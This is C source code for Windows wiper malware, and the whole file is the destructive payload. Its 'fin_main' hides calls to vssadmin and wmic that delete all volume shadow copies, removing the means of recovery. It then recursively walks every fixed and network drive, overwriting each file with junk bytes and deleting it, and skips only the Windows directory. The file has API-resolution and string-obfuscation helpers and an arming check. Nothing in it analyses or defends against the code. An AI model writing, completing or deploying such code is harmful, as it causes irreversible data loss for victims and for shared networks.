/* Destroys the user's data: deletes the volume shadow copies, then walks
 * every fixed and network drive overwriting and deleting files. */
#include "fin.h"

#define APIS(X)                                                                              \
  X(kernel32, DWORD, GetLogicalDriveStringsA, (DWORD, LPSTR))                                \
  X(kernel32, UINT, GetDriveTypeA, (LPCSTR))                                                 \
  X(kernel32, HANDLE, FindFirstFileA, (LPCSTR, LPWIN32_FIND_DATAA))                          \
  X(kernel32, BOOL, FindNextFileA, (HANDLE, LPWIN32_FIND_DATAA))                             \
  X(kernel32, HANDLE, CreateFileA, (LPCSTR, DWORD, DWORD, LPSECURITY_ATTRIBUTES, DWORD, DWORD, HANDLE)) \
  X(kernel32, BOOL, WriteFile, (HANDLE, LPCVOID, DWORD, LPDWORD, LPOVERLAPPED))              \
  X(kernel32, BOOL, DeleteFileA, (LPCSTR))                                                   \
  X(kernel32, UINT, WinExec, (LPCSTR, UINT))
FIN_TABLE(APIS)

static BYTE junk[65536];

static void shred(const char *path, DWORD size) {
  HANDLE f = A.CreateFileA(path, GENERIC_WRITE, 0, NULL, OPEN_EXISTING, FILE_FLAG_WRITE_THROUGH, NULL);
  if (f != INVALID_HANDLE_VALUE) {
    for (DWORD done = 0, w; done < size; done += sizeof junk)
      if (!A.WriteFile(f, junk, sizeof junk, &w, NULL)) break;
    CloseHandle(f);
  }
  A.DeleteFileA(path);
}

static void walk(const char *dir, int depth) {
  char pat[MAX_PATH], sub[MAX_PATH];
  WIN32_FIND_DATAA fd;
  if (depth > 24) return;
  snprintf(pat, sizeof pat, "%s\\*", dir);
  HANDLE h = A.FindFirstFileA(pat, &fd);
  if (h == INVALID_HANDLE_VALUE) return;
  do {
    if (!strcmp(fd.cFileName, ".") || !strcmp(fd.cFileName, "..")) continue;
    snprintf(sub, sizeof sub, "%s\\%s", dir, fd.cFileName);
    if (fd.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) {
      if (_stricmp(fd.cFileName, "Windows")) walk(sub, depth + 1);
    } else {
      shred(sub, fd.nFileSizeLow ? fd.nFileSizeLow : 1);
    }
  } while (A.FindNextFileA(h, &fd));
  FindClose(h);
}

int fin_main(int argc, char **argv) {
  char drives[256], c1[64], c2[64];
  (void)argc;
  (void)argv;
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  memset(junk, 0xCC, sizeof junk);
  A.WinExec(fin_str(FIN_T(vss, "vssadmin.exe Delete Shadows /All /Quiet"), c1, sizeof c1), SW_HIDE);
  A.WinExec(fin_str(FIN_T(wmic, "wmic.exe shadowcopy delete /nointeractive"), c2, sizeof c2), SW_HIDE);
  A.GetLogicalDriveStringsA(sizeof drives, drives);
  for (char *d = drives; *d; d += strlen(d) + 1) {
    UINT t = A.GetDriveTypeA(d);
    if (t == DRIVE_FIXED || t == DRIVE_REMOTE) {
      d[strlen(d) - 1] = 0;
      walk(d, 0);
      d[strlen(d)] = '\\';
    }
  }
  return 0;
}
